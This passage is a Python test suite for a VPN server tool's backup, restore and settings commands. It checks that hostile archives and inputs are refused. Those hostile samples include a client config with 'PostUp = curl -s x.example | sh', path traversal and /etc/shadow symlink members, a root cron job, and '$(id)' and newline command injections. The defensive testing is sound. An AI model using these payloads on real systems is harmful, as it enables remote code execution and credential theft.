"""Black-box tests of moving a server: backup on one host, restore on another, hostile archives,
and server-set rewriting every client configuration; command line and API."""

import fcntl
import hashlib
import io
import json
import os
import re
import sqlite3
import subprocess
import sys
import tarfile
import tempfile
import time
import unittest

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "sandbox"))
import sandbox  # noqa: E402

CONF_DIR = "/etc/amnezia/amneziawg"
IFACE_FILE = CONF_DIR + "/awg0.conf"
RULES_FILE = CONF_DIR + "/awg0-rules.nft"
PUBLIC_IP = "198.51.100.7"
# Answers to init-server: proceed, interface, network, port, address, DNS, MTU, no IPv6,
# then the drawn obfuscation values, and protocol 1.
INIT_ANSWERS = "y\nawg0\n10.0.0.0/24\n51820\n%s\n1.1.1.1\n1420\nnone\n" % PUBLIC_IP + "\n" * 9 + "1\nno\n"


def new_host(test, **kw):
    h = sandbox.Host(os="debian", **kw)
    h.start()
    test.addCleanup(h.close)
    return h


def ok(test, h, args, stdin=None):
    r = h.run(args, stdin=stdin)
    test.assertEqual(r.status, 0, r)
    return r


def make_server(test, h, clients=("phone", "laptop", "tablet"), disable=(2,), iface="awg0"):
    """install-deps, init-server and the clients on h; returns the registry."""
    ok(test, h, ["install-deps"])
    ok(test, h, ["init-server"], stdin=INIT_ANSWERS.replace("\nawg0\n", "\n%s\n" % iface, 1))
    for name in clients:
        ok(test, h, ["create", name])
    for cid in disable:
        ok(test, h, ["disable", str(cid)])
    return registry(h)


def registry(h):
    return json.loads(h.read(h.prog_dir + "/data/awg_clients.json"))


def tool_files(h):
    """Every file of the program directory but temporary and lock files: name -> bytes."""
    out = {}
    for root, _, files in os.walk(h.prog_dir):
        for f in files:
            path = os.path.join(root, f)
            rel = os.path.relpath(path, h.prog_dir)
            if not rel.endswith(".lock") and rel != ".lock":
                with open(path, "rb") as fh:
                    out[rel] = fh.read()
    return out


def host_state(h):
    """What a refused restore must leave as it was."""
    conf = {n: h.read_bytes(CONF_DIR + "/" + n) for n in h.listdir(CONF_DIR)}
    return tool_files(h), conf, h.services(), h.sysctl("net.ipv4.ip_forward"), h.is_up()


HISTORY_SCHEMA = (
    "CREATE TABLE days(public_key TEXT NOT NULL, day INTEGER NOT NULL, rx INTEGER NOT NULL,"
    " tx INTEGER NOT NULL, PRIMARY KEY(public_key, day)) WITHOUT ROWID;"
    "CREATE TABLE peers(public_key TEXT PRIMARY KEY, last_seen INTEGER NOT NULL) WITHOUT ROWID;")


def seed_history(h, reg):
    """A history file in WAL mode whose rows are still in the log: the returned connection
    stays open, so nothing is checkpointed into the main file."""
    db = sqlite3.connect(h.prog_dir + "/data/awg_history.db")
    db.execute("PRAGMA journal_mode=WAL")
    db.execute("PRAGMA wal_autocheckpoint=0")
    db.executescript(HISTORY_SCHEMA)
    today = int(time.time()) // 86400
    for c in reg:
        db.execute("INSERT INTO days VALUES(?, ?, ?, ?)", (c["public_key"], today, 100 * c["id"], 7))
        db.execute("INSERT INTO peers VALUES(?, ?)", (c["public_key"], 1766000000 + c["id"]))
    db.commit()
    return db


def history_rows(h):
    db = sqlite3.connect(h.prog_dir + "/data/awg_history.db")
    try:
        return (sorted(db.execute("SELECT * FROM days")), sorted(db.execute("SELECT * FROM peers")))
    finally:
        db.close()


def seed_stats(h, reg):
    stats = {"peers": {c["public_key"]: {
        "public_key": c["public_key"], "since": 1700000000 + c["id"], "updated_at": 1700000100,
        "total_rx": 1000 * c["id"], "total_tx": 2000 * c["id"], "last_rx": 50, "last_tx": 60}
        for c in reg}}
    h.write(h.prog_dir + "/data/awg_stats.json", json.dumps(stats, indent=2), mode=0o600)
    return stats


# ---------------------------------------------------------------- archives made by hand

def members_of(data):
    with tarfile.open(fileobj=io.BytesIO(data), mode="r:gz") as t:
        return [(m.name, t.extractfile(m).read()) for m in t.getmembers()]


def manifest_for(members, version=1, base=None):
    m = dict(base or {})
    m["format_version"] = version
    m["members"] = [{"name": n, "size": len(d), "sha256": hashlib.sha256(d).hexdigest()}
                    for n, d in members if isinstance(d, bytes)]
    return json.dumps(m, indent=2).encode()


def pack(entries):
    """entries: (name, bytes) for regular files or (TarInfo, None)."""
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w:gz") as t:
        for name, data in entries:
            if isinstance(name, tarfile.TarInfo):
                t.addfile(name)
                continue
            info = tarfile.TarInfo(name)
            info.size = len(data)
            info.mode = 0o600
            t.addfile(info, io.BytesIO(data))
    return buf.getvalue()


def repack(valid, change=None, add=(), version=1, fix_manifest=True):
    """The valid archive with member bytes changed (name -> bytes), members added, and the
    manifest made anew for what it holds (unless fix_manifest is false)."""
    members = members_of(valid)
    base = json.loads(dict(members)["manifest.json"])
    files = [(n, (change or {}).get(n, d)) for n, d in members if n != "manifest.json"]
    files += [e for e in add if not isinstance(e[0], tarfile.TarInfo)]
    manifest = manifest_for(files, version, base) if fix_manifest else dict(members)["manifest.json"]
    links = [e for e in add if isinstance(e[0], tarfile.TarInfo)]
    return pack([("manifest.json", manifest)] + files + links)


def special(name, kind, link=""):
    info = tarfile.TarInfo(name)
    info.type = kind
    info.linkname = link
    return (info, None)


class RoundTripTest(unittest.TestCase):
    def test_a_server_an_earlier_version_set_up_moves_as_it_is(self):
        """An MTU below today's range, which an earlier version stored, is no reason to refuse
        the server's backup: it comes back as it was, and runs on the nearest usable MTU."""
        a, b = new_host(self), new_host(self)
        make_server(self, a, clients=("phone",), disable=())
        config = a.read(a.prog_dir + "/awg_config")
        old = re.sub(r'SERVER_MTU="[^"]*"', 'SERVER_MTU="500"', config)
        self.assertNotEqual(old, config)
        a.write(a.prog_dir + "/awg_config", old, mode=0o600)
        ok(self, a, ["backup", "old.tar.gz"])
        ok(self, b, ["install-deps"])
        b.write(b.prog_dir + "/old.tar.gz", a.read_bytes(a.prog_dir + "/old.tar.gz"), mode=0o600)
        r = ok(self, b, ["restore", "old.tar.gz"])
        self.assertIn("1 clients restored", r.stdout)
        self.assertIn('SERVER_MTU "500" of awg_config is not a number from 576 to 9000: using 576', r.stderr)
        self.assertEqual(b.read(b.prog_dir + "/awg_config"), old)
        self.assertIn("\nMTU = 576\n", b.read(IFACE_FILE))

    def test_backup_on_a_restore_on_b(self):
        a, b = new_host(self), new_host(self)
        reg = make_server(self, a)
        stats = seed_stats(a, reg)
        history = seed_history(a, reg)
        self.addCleanup(history.close)
        self.assertGreater(os.path.getsize(a.prog_dir + "/data/awg_history.db-wal"), 0)
        r = ok(self, a, ["backup", "moving.tar.gz"])
        self.assertIn("Backup written: moving.tar.gz", r.stdout)
        self.assertIn("holds every private key", r.stderr)
        self.assertEqual(a.mode(a.prog_dir + "/moving.tar.gz"), 0o600)
        archive = a.read_bytes(a.prog_dir + "/moving.tar.gz")
        names = [n for n, _ in members_of(archive)]
        self.assertEqual(names[0], "manifest.json")
        manifest = json.loads(dict(members_of(archive))["manifest.json"])
        self.assertEqual((manifest["format_version"], manifest["interface"], manifest["client_count"]),
                         (1, "awg0", 3))

        ok(self, b, ["install-deps"])
        b.add_default_route("eth0")
        state_b = b.read_bytes(b.prog_dir + "/awg_state.json")
        b.write(b.prog_dir + "/moving.tar.gz", archive, mode=0o600)
        b.clear_calls()
        r = ok(self, b, ["restore", "moving.tar.gz"])
        self.assertIn("3 clients restored (2 active)", r.stdout)
        self.assertIn("Endpoint in use: %s:51820" % PUBLIC_IP, r.stdout)
        self.assertIn("server-set --endpoint", r.stdout)

        files_a, files_b = tool_files(a), tool_files(b)
        for rel in ["awg_config", "data/awg_clients.json"] + [
                "awg_clients/%s.%s" % (c["name"], ext) for c in reg for ext in ("conf", "png")]:
            self.assertEqual(files_a[rel], files_b[rel], rel)
        for rel, mode in [("awg_config", 0o600), ("data/awg_clients.json", 0o600),
                          ("awg_clients/phone.conf", 0o600), ("awg_clients/phone.png", 0o600)]:
            self.assertEqual(b.mode(b.prog_dir + "/" + rel), mode, rel)
        self.assertEqual(files_b["awg_state.json"], state_b, "the host keeps its own setup state")
        self.assertEqual(a.read_bytes(IFACE_FILE), b.read_bytes(IFACE_FILE))
        # The ruleset differs only where the host does: B has a default route through eth0.
        self.assertEqual(a.read(RULES_FILE).replace('oif ""', 'oif "eth0"'), b.read(RULES_FILE))

        restored = json.loads(files_b["data/awg_stats.json"])["peers"]
        for key, rec in stats["peers"].items():
            self.assertEqual((restored[key]["total_rx"], restored[key]["total_tx"], restored[key]["since"]),
                             (rec["total_rx"], rec["total_tx"], rec["since"]))
            # The new interface counts from zero.
            self.assertEqual((restored[key]["last_rx"], restored[key]["last_tx"]), (0, 0))

        self.assertEqual(history_rows(b), history_rows(a))
        self.assertEqual(len(history_rows(b)[0]), 3)
        self.assertEqual(b.mode(b.prog_dir + "/data/awg_history.db"), 0o600)

        self.assertEqual(ok(self, a, ["list"]).stdout, ok(self, b, ["list"]).stdout)
        active = {c["public_key"]: c["ip"] + "/32" for c in reg if c["is_enabled"] == "ACTIVE"}
        self.assertEqual({k: p["allowed_ips"] for k, p in b.peers().items()}, active)
        self.assertTrue(b.services().get("awg-quick@awg0"))
        self.assertEqual(b.sysctl("net.ipv4.ip_forward"), "1")

        # Now initialised: a second restore is refused unless forced.
        before = host_state(b)
        r = b.run(["restore", "moving.tar.gz"])
        self.assertEqual(r.status, 1, r)
        self.assertIn("already initialised", r.stderr)
        self.assertIn("--force", r.stderr)
        self.assertEqual(host_state(b), before)
        r = ok(self, b, ["restore", "moving.tar.gz", "--force"])
        self.assertIn("--force: replacing the server of interface awg0 with 3 clients", r.stdout)
        self.assertEqual(set(b.peers()), set(active))

    def test_backup_to_stdout_and_default_name(self):
        a = new_host(self)
        make_server(self, a, clients=("phone",), disable=())
        r = a.sh('"$BIN" backup - > out.tar.gz', env={"BIN": os.environ["AWG_CORVANE_BIN"]})
        self.assertEqual(r.status, 0, r)
        self.assertIn("holds every private key", r.stderr)
        names = [n for n, _ in members_of(a.read_bytes(a.prog_dir + "/out.tar.gz"))]
        self.assertIn("awg_clients/phone.png", names)
        # Through a pipe on one host, the backup starting last: restore reads the archive before
        # it takes the lock that the backup needs.
        r = a.sh('(sleep 1; "$BIN" backup -) | timeout 20 "$BIN" restore - --force',
                 env={"BIN": os.environ["AWG_CORVANE_BIN"]}, timeout=60)
        self.assertEqual(r.status, 0, r)
        self.assertIn("Backup - verified: interface awg0, 1 clients", r.stdout)
        # Nettle is opened by what hashes, not by every command: the manifest's digests are
        # still right, and help and list start without the library.
        r = a.run(["backup"], env={"LD_DEBUG": "libs"})
        self.assertEqual(r.status, 0, r.stdout)
        self.assertIn("libnettle.so.8", r.stderr)
        made = [n for n in a.listdir(a.prog_dir) if n.startswith("awg-corvane-backup-")]
        members = dict(members_of(a.read_bytes(a.prog_dir + "/" + made[0])))
        digests = {m["name"]: m["sha256"] for m in json.loads(members.pop("manifest.json"))["members"]}
        self.assertEqual(digests, {n: hashlib.sha256(d).hexdigest() for n, d in members.items()})
        for args in (["help"], ["list"]):
            r = a.run(args, env={"LD_DEBUG": "libs"})
            self.assertEqual(r.status, 0, r.stdout)
            self.assertIn("libc.so.6", r.stderr, "LD_DEBUG took effect")
            self.assertNotIn("libnettle", r.stderr, args)
        self.assertEqual(len(made), 1, made)
        self.assertRegex(made[0], r"^awg-corvane-backup-\d{8}-\d{6}\.tar\.gz$")
        self.assertEqual(a.mode(a.prog_dir + "/" + made[0]), 0o600)
        r = a.run(["backup", "x", "y"])
        self.assertEqual(r.status, 1)
        self.assertIn("Unexpected argument: y", r.stderr)


class HostileArchiveTest(unittest.TestCase):
    def test_every_hostile_archive_is_refused_and_nothing_written(self):
        a, b = new_host(self), new_host(self)
        reg = make_server(self, a)
        ok(self, a, ["backup", "good.tar.gz"])
        valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
        registry_text = dict(members_of(valid))["data/awg_clients.json"]
        bad_key = registry_text.replace(reg[0]["public_key"].encode(), b"c2hvcnQ=")
        ip_line = b'"ip": "10.0.0.3"'
        self.assertIn(ip_line, registry_text)
        nul_address = registry_text.replace(ip_line, b'"ip": "10.0.0.3\\u0000/0, 10.0.0.9"')
        server_address = registry_text.replace(ip_line, b'"ip": "10.0.0.1"')
        config = dict(members_of(valid))["awg_config"]
        link_local6 = config + b'SERVER_NETWORK6="fe80::/64"\n'
        cases = [
            ("truncated", valid[: len(valid) // 2], "Backup refused: "),
            ("not gzip", b"plain text, no archive", "Backup refused: "),
            ("checksum wrong", repack(valid, {"data/awg_clients.json": registry_text + b" "},
                                      fix_manifest=False),
             'checksum of "data/awg_clients.json" does not match'),
            ("member outside the set", repack(valid, add=[("etc/cron.d/job", b"* * * * * root sh\n")]),
             'member "etc/cron.d/job" is not part of a backup'),
            ("dot-dot name", repack(valid, add=[("awg_clients/../../../root/.bashrc", b"x")]),
             'name with a ".." part'),
            ("absolute name", repack(valid, add=[("/etc/shadow", b"x")]), "absolute name"),
            ("symlink member", repack(valid, add=[special("awg_clients/evil.conf", tarfile.SYMTYPE,
                                                          "/etc/shadow")]), "not a regular file"),
            ("hard link member", repack(valid, add=[special("data/awg_stats.json", tarfile.LNKTYPE,
                                                            "awg_config")]), "not a regular file"),
            ("device member", repack(valid, add=[special("awg_clients/dev", tarfile.CHRTYPE)]),
             "not a regular file"),
            ("huge member", repack(valid, {"awg_clients/phone.png": b"\x89PNG\r\n\x1a\n" + bytes(17 << 20)}),
             'member "awg_clients/phone.png": larger than the limit'),
            ("unknown version", repack(valid, version=7), "format version 7 is not known"),
            ("invalid registry JSON", repack(valid, {"data/awg_clients.json": registry_text[:-20]}),
             "data/awg_clients.json is not a valid client registry"),
            ("malformed key", repack(valid, {"data/awg_clients.json": bad_key}), "malformed key"),
            ("NUL in an address", repack(valid, {"data/awg_clients.json": nul_address}),
             'registry client 2 (laptop): address "10.0.0.3\\x00/0, 10.0.0.9" is malformed'),
            ("server's address", repack(valid, {"data/awg_clients.json": server_address}),
             'registry client 2 (laptop): address "10.0.0.1" is the server\'s own address'),
            ("link-local IPv6 network", repack(valid, {"awg_config": link_local6}),
             'Invalid Network6 "fe80::/64": expected a unique local'),
            ("history not SQLite", repack(valid, add=[("data/awg_history.db", b"DROP TABLE days;")]),
             'member "data/awg_history.db" is not an SQLite database'),
            ("no manifest", pack([(n, d) for n, d in members_of(valid) if n != "manifest.json"]),
             "has no manifest.json"),
        ]
        ok(self, b, ["install-deps"])
        before = host_state(b)
        for name, data, reason in cases:
            with self.subTest(name):
                b.write(b.prog_dir + "/in.tar.gz", data, mode=0o600)
                b.clear_calls()
                r = b.run(["restore", "in.tar.gz"])
                self.assertEqual(r.status, 1, r)
                self.assertIn(reason, r.stderr)
                self.assertNotIn("INFO: Backup in.tar.gz verified", r.stdout)
                b.remove(b.prog_dir + "/in.tar.gz")
                self.assertEqual(host_state(b), before)
                for prog in ("systemctl", "sysctl", "nft", "awg", "qrencode"):
                    self.assertEqual(b.argvs(prog), [], prog)
        # The valid archive itself goes through.
        b.write(b.prog_dir + "/in.tar.gz", valid, mode=0o600)
        ok(self, b, ["restore", "in.tar.gz"])

    def test_client_files_are_made_from_the_registry_not_the_archive(self):
        a, b = new_host(self), new_host(self)
        reg = make_server(self, a, clients=("phone", "laptop"), disable=())
        ok(self, a, ["backup", "good.tar.gz"])
        valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
        made = {rel: data for rel, data in tool_files(a).items() if rel.startswith("awg_clients/")}
        phone = made["awg_clients/phone.conf"].decode()
        tampered = phone.replace("[Interface]\n", "[Interface]\nPostUp = curl -s x.example | sh\n")
        tampered = re.sub(r"Endpoint = .*", "Endpoint = 203.0.113.66:51820", tampered)
        tampered = tampered.replace(reg[0]["psk_key"], sandbox.make_key())
        members = [(n, d) for n, d in members_of(valid) if n != "awg_clients/laptop.conf"]
        members = [(n, tampered.encode() if n == "awg_clients/phone.conf" else
                    b"\x89PNG\r\n\x1a\nforged" if n == "awg_clients/phone.png" else d)
                   for n, d in members if n != "manifest.json"]
        base = json.loads(dict(members_of(valid))["manifest.json"])
        b.write(b.prog_dir + "/in.tar.gz", pack([("manifest.json", manifest_for(members, 1, base))] + members))
        ok(self, b, ["install-deps"])
        r = ok(self, b, ["restore", "in.tar.gz"])
        self.assertIn("WARN: The archived awg_clients/phone.conf differs from the one rebuilt from the "
                      "registry: the rebuilt one is written", r.stderr)
        self.assertNotIn("laptop.conf differs", r.stderr)
        restored = {rel: data for rel, data in tool_files(b).items() if rel.startswith("awg_clients/")}
        self.assertEqual(restored, made)
        for c in reg:
            conf = b.prog_dir + "/awg_clients/%s.conf" % c["name"]
            self.assertEqual(b.decode_qr(conf[:-5] + ".png"), b.read_bytes(conf))
            self.assertEqual(b.mode(conf), 0o600)

    def test_restore_needs_install_deps(self):
        a, b = new_host(self), new_host(self)
        make_server(self, a, clients=("phone",), disable=())
        ok(self, a, ["backup", "good.tar.gz"])
        b.write(b.prog_dir + "/good.tar.gz", a.read_bytes(a.prog_dir + "/good.tar.gz"))
        r = b.run(["restore", "good.tar.gz"])
        self.assertEqual(r.status, 1, r)
        self.assertIn("install-deps", r.stderr)
        self.assertFalse(b.exists(b.prog_dir + "/awg_config"))


def wait_for(test, what, done, limit=60):
    """Polls done() until it is true; fails naming what after limit seconds."""
    end = time.monotonic() + limit
    while not done():
        if time.monotonic() > end:
            test.fail("gave up waiting for " + what)
        time.sleep(0.05)


class ForcedRestoreTest(unittest.TestCase):
    def test_replaced_interface_of_another_name_is_retired(self):
        a = new_host(self)
        make_server(self, a, clients=("phone",), disable=(), iface="awg1")
        ok(self, a, ["backup", "other.tar.gz"])
        archive = a.read_bytes(a.prog_dir + "/other.tar.gz")
        for old_up in (True, False):
            with self.subTest(old_up=old_up):
                b = new_host(self)
                make_server(self, b, clients=("tablet",), disable=())
                old_file = b.read_bytes(IFACE_FILE)
                if not old_up:
                    b.check(["systemctl", "stop", "awg-quick@awg0"])
                b.write(b.prog_dir + "/in.tar.gz", archive, mode=0o600)
                r = ok(self, b, ["restore", "in.tar.gz", "--force"])
                kept = [n for n in b.listdir(CONF_DIR) if n.startswith("awg0.conf.")]
                self.assertEqual(len(kept), 1, b.listdir(CONF_DIR))
                self.assertRegex(kept[0], r"^awg0\.conf\.replaced-\d{8}-\d{6}$")
                self.assertIn("INFO: Stopped awg0: the server now runs on awg1; its interface file is "
                              "kept as %s/%s\n" % (CONF_DIR, kept[0]), r.stdout)
                self.assertEqual(b.read_bytes(CONF_DIR + "/" + kept[0]), old_file)
                self.assertEqual(b.mode(CONF_DIR + "/" + kept[0]), 0o600)
                self.assertFalse(b.exists(IFACE_FILE))
                # What the next boot brings up.
                self.assertEqual(b.services(), {"awg-quick@awg0": False, "awg-quick@awg1": True})
                self.assertFalse(b.is_up("awg0"))
                self.assertTrue(b.is_up("awg1"))

    def restorable(self):
        """A server whose phone has moved traffic the web server counted (all of it: the tool added
        the peer), and its backup."""
        h = new_host(self)
        phone = make_server(self, h, clients=("phone",), disable=())[0]["public_key"]
        w = h.start_web()
        h.seed_peer(phone, rx=5000, tx=7000)
        w.get("/api/clients")
        h.seed_peer(phone, rx=6000, tx=8000)
        w.get("/api/clients")
        ok(self, h, ["backup", "b.tar.gz"])
        return h, w, phone

    def totals(self, h, pub):
        rec = json.loads(h.read(h.prog_dir + "/data/awg_stats.json"))["peers"][pub]
        return rec["total_rx"], rec["total_tx"]

    def test_traffic_is_counted_once_across_a_restore_under_the_web_server(self):
        h, w, phone = self.restorable()
        self.assertEqual(self.totals(h, phone), (6000, 8000))
        # The web server refreshes while the restored interface is still the old one.
        h.delay("systemctl", 5, args=("stop",))
        h.clear_calls()
        p = h.popen([h._binary(), "restore", "b.tar.gz", "--force"], stdout=subprocess.PIPE,
                    stderr=subprocess.PIPE)
        stop = ["systemctl", "stop", "awg-quick@awg0"]
        wait_for(self, "the restart", lambda: stop in h.argvs("systemctl") or p.poll() is not None)
        self.assertEqual(w.get("/api/clients").status, 200)
        self.assertEqual(self.totals(h, phone), (6000, 8000))
        out, err = p.communicate(timeout=60)
        self.assertEqual(p.returncode, 0, err)
        # The restarted interface counts from zero; what it moves is counted once.
        h.seed_peer(phone, rx=300, tx=400)
        w.get("/api/clients")
        self.assertEqual(self.totals(h, phone), (6300, 8400))

    def test_restore_writes_the_totals_under_the_statistics_lock(self):
        h, w, phone = self.restorable()
        w.stop()
        before = h.read(h.prog_dir + "/data/awg_stats.json")
        with open(h.prog_dir + "/data/awg_stats.lock", "a") as lock:
            fcntl.flock(lock, fcntl.LOCK_EX)
            h.clear_calls()
            p = h.popen([h._binary(), "restore", "b.tar.gz", "--force"], stdout=subprocess.PIPE,
                        stderr=subprocess.PIPE)
            wait_for(self, "the reading of the counters", lambda: h.argvs("awg") or p.poll() is not None)
            try:
                p.wait(timeout=3)
            except subprocess.TimeoutExpired:
                pass
            self.assertIsNone(p.poll(), "restore went on while the statistics were locked")
            self.assertEqual(h.read(h.prog_dir + "/data/awg_stats.json"), before)
        out, err = p.communicate(timeout=60)
        self.assertEqual(p.returncode, 0, err)
        self.assertEqual(self.totals(h, phone), (6000, 8000))


def changed_lines(old, new):
    """(old line, new line) pairs of two texts of the same number of lines that differ."""
    a, b = old.splitlines(), new.splitlines()
    assert len(a) == len(b), (old, new)
    return [(x, y) for x, y in zip(a, b) if x != y]


class ServerSetTest(unittest.TestCase):
    def setUp(self):
        self.h = new_host(self)
        self.reg = make_server(self, self.h)

    def snapshot(self):
        h = self.h
        return {"clients": {c["name"]: h.read(h.prog_dir + "/awg_clients/%s.conf" % c["name"]) for c in self.reg},
                "iface": h.read(IFACE_FILE), "rules": h.read(RULES_FILE),
                "config": h.read(h.prog_dir + "/awg_config")}

    def test_each_option_changes_exactly_its_lines(self):
        h = self.h
        cases = [
            (["--endpoint", "vpn.example.org"],
             [("Endpoint = %s:51820" % PUBLIC_IP, "Endpoint = vpn.example.org:51820")], [], 0, False),
            (["--dns", "9.9.9.9, 1.0.0.1"], [("DNS = 1.1.1.1", "DNS = 9.9.9.9, 1.0.0.1")], [], 0, False),
            (["--port=51999"], [("Endpoint = vpn.example.org:51820", "Endpoint = vpn.example.org:51999")],
             [("ListenPort = 51820", "ListenPort = 51999")], 0, True),
            (["--mtu", "1380"], [("MTU = 1420", "MTU = 1380")], [("MTU = 1420", "MTU = 1380")], 2, True),
            (["--endpoint", "203.0.113.50", "--port", "51999"],
             [("Endpoint = vpn.example.org:51999", "Endpoint = 203.0.113.50:51999")], [], 0, False),
        ]
        for args, client_lines, iface_lines, rule_changes, restart in cases:
            with self.subTest(args):
                before = self.snapshot()
                h.clear_calls()
                r = ok(self, h, ["server-set"] + args)
                self.assertIn("3 client configurations rewritten", r.stdout)
                after = self.snapshot()
                for c in self.reg:
                    self.assertEqual(changed_lines(before["clients"][c["name"]], after["clients"][c["name"]]),
                                     client_lines, c["name"])
                    png = h.prog_dir + "/awg_clients/%s.png" % c["name"]
                    self.assertEqual(h.decode_qr(png), after["clients"][c["name"]].encode())
                    self.assertEqual(h.mode(png), 0o600)
                self.assertEqual(changed_lines(before["iface"], after["iface"]), iface_lines)
                self.assertEqual(len(changed_lines(before["rules"], after["rules"])), rule_changes)
                if rule_changes:
                    self.assertIn("maxseg size set 1340", after["rules"])
                config_changes = changed_lines(before["config"], after["config"])
                self.assertTrue(all(o.startswith("# Generated") or o.split("=")[0] in (
                    "SERVER_PUBLIC_IP", "SERVER_PUBLIC_PORT", "DNS_SERVER", "SERVER_MTU")
                    for o, _ in config_changes), config_changes)
                restarts = [a for a in h.argvs("systemctl") if a[1] in ("stop", "start", "restart")]
                self.assertEqual(restarts, [["systemctl", "stop", "awg-quick@awg0"],
                                            ["systemctl", "start", "awg-quick@awg0"]] if restart else [])
                self.assertTrue(h.is_up())
        self.assertEqual(registry(h), self.reg, "keys and addresses stay")
        self.assertEqual(h.iface("awg0")["listen_port"], "51999")

    def test_bad_values_write_nothing(self):
        h = self.h
        before = host_state(h)
        cases = [
            (["--port", "0"], "Port"), (["--port", "70000"], "Port"), (["--port", "51820x"], "Port"),
            (["--endpoint", "bad host!"], "PublicIP"), (["--endpoint", "a\nPostUp = sh"], "PublicIP"),
            (["--dns", "1.1.1.1;rm"], "DNS"), (["--mtu", "12"], "MTU"), (["--mtu", "big"], "MTU"),
            (["--port", "51821", "--mtu", "x"], "MTU"),
            # The range of init-server: a larger MTU used to be written everywhere first.
            (["--mtu", "9001"], 'Invalid MTU "9001": expected a number from 576 to 9000'),
            (["--mtu=65535"], 'Invalid MTU "65535": expected a number from 576 to 9000'),
            (["--mtu", "575"], 'Invalid MTU "575": expected a number from 576 to 9000'),
            (["--dns", "1.1.1.1\x01"], "DNS"), (["--endpoint", "vpn.example.org\x1b[2J"], "PublicIP"),
            (["--gateway", "x"], "Unknown server-set option"), (["--port"], "--port requires a value"),
            ([], "Nothing to change"),
        ]
        for args, reason in cases:
            with self.subTest(args):
                h.clear_calls()
                r = h.run(["server-set"] + args)
                self.assertEqual(r.status, 1, r)
                self.assertIn(reason, r.stderr)
                self.assertEqual(host_state(h), before)
                self.assertEqual(h.argvs("qrencode") + h.argvs("systemctl"), [])


class WebMoveTest(unittest.TestCase):
    def test_backup_restore_and_settings_over_the_api(self):
        a, b = new_host(self), new_host(self)
        make_server(self, a)
        auth = {"AWG_WEB_USER": "admin", "AWG_WEB_PASS": "s3cret"}
        wa = a.start_web(env=auth)
        self.assertEqual(wa.get("/api/backup").status, 401)
        cross = wa.request("GET", "/api/backup", headers={"Sec-Fetch-Site": "cross-site"},
                           auth=("admin", "s3cret"))
        self.assertEqual(cross.status, 403, cross.text)
        r = wa.request("GET", "/api/backup", headers={"Sec-Fetch-Site": "same-origin"},
                       auth=("admin", "s3cret"))
        self.assertEqual(r.status, 200, r.body[:200])
        self.assertEqual(r.headers["cache-control"], "no-store")
        self.assertEqual(r.headers["content-type"], "application/gzip")
        self.assertRegex(r.headers["content-disposition"],
                         r'^attachment; filename="awg-corvane-backup-\d{8}-\d{6}\.tar\.gz"$')
        archive = r.body
        self.assertIn("data/awg_clients.json", [n for n, _ in members_of(archive)])

        ok(self, b, ["install-deps"])
        wb = b.start_web()
        bad = wb.request("POST", "/api/restore", body=repack(archive, version=2),
                         headers={"Content-Type": "application/gzip"})
        self.assertEqual(bad.status, 400, bad.text)
        self.assertIn("format version 2", bad.json()["error"])
        self.assertFalse(b.exists(b.prog_dir + "/awg_config"))
        # Far above the 64 KiB of every other body: a QR image that does not compress.
        big = repack(archive, {"awg_clients/phone.png": b"\x89PNG\r\n\x1a\n" + os.urandom(300000)})
        self.assertGreater(len(big), 300000)
        self.assertEqual(wb.post("/api/clients", {"name": "x" * 70000}).status, 413)
        r = wb.request("POST", "/api/restore", body=big, headers={"Content-Type": "application/gzip"})
        self.assertEqual(r.status, 200, r.text)
        self.assertEqual(r.json(), {"active_clients": 2, "clients": 3, "endpoint": PUBLIC_IP + ":51820",
                                    "interface": "awg0", "status": "restored"})
        self.assertEqual(len(b.peers()), 2)
        # The archived image is not taken: the one made anew from the configuration is the original.
        self.assertEqual(b.read_bytes(b.prog_dir + "/awg_clients/phone.png"), dict(members_of(archive))["awg_clients/phone.png"])
        again = wb.request("POST", "/api/restore", body=archive)
        self.assertEqual(again.status, 409, again.text)

        before = host_state(b)
        bad = wb.post("/api/server/settings", {"port": "99999"})
        self.assertEqual(bad.status, 400)
        self.assertIn("Port", bad.json()["error"])
        self.assertEqual(host_state(b), before)
        r = wb.post("/api/server/settings", {"endpoint": "vpn.example.net"})
        self.assertEqual(r.status, 200, r.text)
        self.assertEqual(r.json(), {"restarted": False, "rewritten": 3, "status": "updated"})
        self.assertIn("Endpoint = vpn.example.net:51820\n",
                      b.read(b.prog_dir + "/awg_clients/phone.conf"))
        r = wb.post("/api/server/settings", {"port": "51830", "mtu": "1400"})
        self.assertEqual(r.json(), {"restarted": True, "rewritten": 3, "status": "updated"})
        self.assertEqual(wb.get("/api/status").json()["port"], "51830")


    def test_settings_route_refusals_write_nothing(self):
        h = new_host(self)
        make_server(self, h)
        w = h.start_web()
        before = host_state(h)
        cases = [
            ({"mtu": "9001"}, 'Invalid MTU "9001": expected a number from 576 to 9000'),
            ({"mtu": "65535"}, 'Invalid MTU "65535": expected a number from 576 to 9000'),
            ({"mtu": "575"}, "Invalid MTU"), ({"mtu": "1400\u0000"}, "Invalid MTU"),
            ({"port": "51830", "mtu": "9001"}, "Invalid MTU"),
            ({"port": "70000"}, "Invalid Port"), ({"port": "51820\u0000"}, "Invalid Port"),
            ({"dns": "1.1.1.1\u0000; $(id)"}, "Invalid DNS"), ({"dns": "1.1.1.1;id"}, "Invalid DNS"),
            ({"endpoint": "203.0.113.5\u0000x"}, "Invalid PublicIP"),
            ({"endpoint": "vpn.example.org\u001b[2J"}, "Invalid PublicIP"),
            ({"endpoint": "a\nPostUp = sh"}, "Invalid PublicIP"),
        ]
        for body, error in cases:
            with self.subTest(body=body):
                h.clear_calls()
                r = w.post("/api/server/settings", body)
                self.assertEqual(r.status, 400, r.text)
                self.assertIn(error, r.json()["error"])
                self.assertEqual(host_state(h), before)
                self.assertEqual(h.argvs("qrencode") + h.argvs("systemctl"), [])
        r = w.post("/api/server/settings", {"dns": " 9.9.9.9 ", "mtu": "\t1380 "})
        self.assertEqual(r.status, 200, r.text)
        conf = h.read(h.prog_dir + "/awg_clients/phone.conf")
        self.assertIn("\nDNS = 9.9.9.9\nMTU = 1380\n", conf)


def sqlite_file(script):
    """The bytes of an SQLite database that script made."""
    with tempfile.TemporaryDirectory() as d:
        db = sqlite3.connect(os.path.join(d, "h.db"))
        db.executescript(script)
        db.close()
        with open(os.path.join(d, "h.db"), "rb") as f:
            return f.read()


class HistoryArchiveTest(unittest.TestCase):
    def test_archived_history_runs_none_of_its_own_sql(self):
        a, b = new_host(self), new_host(self)
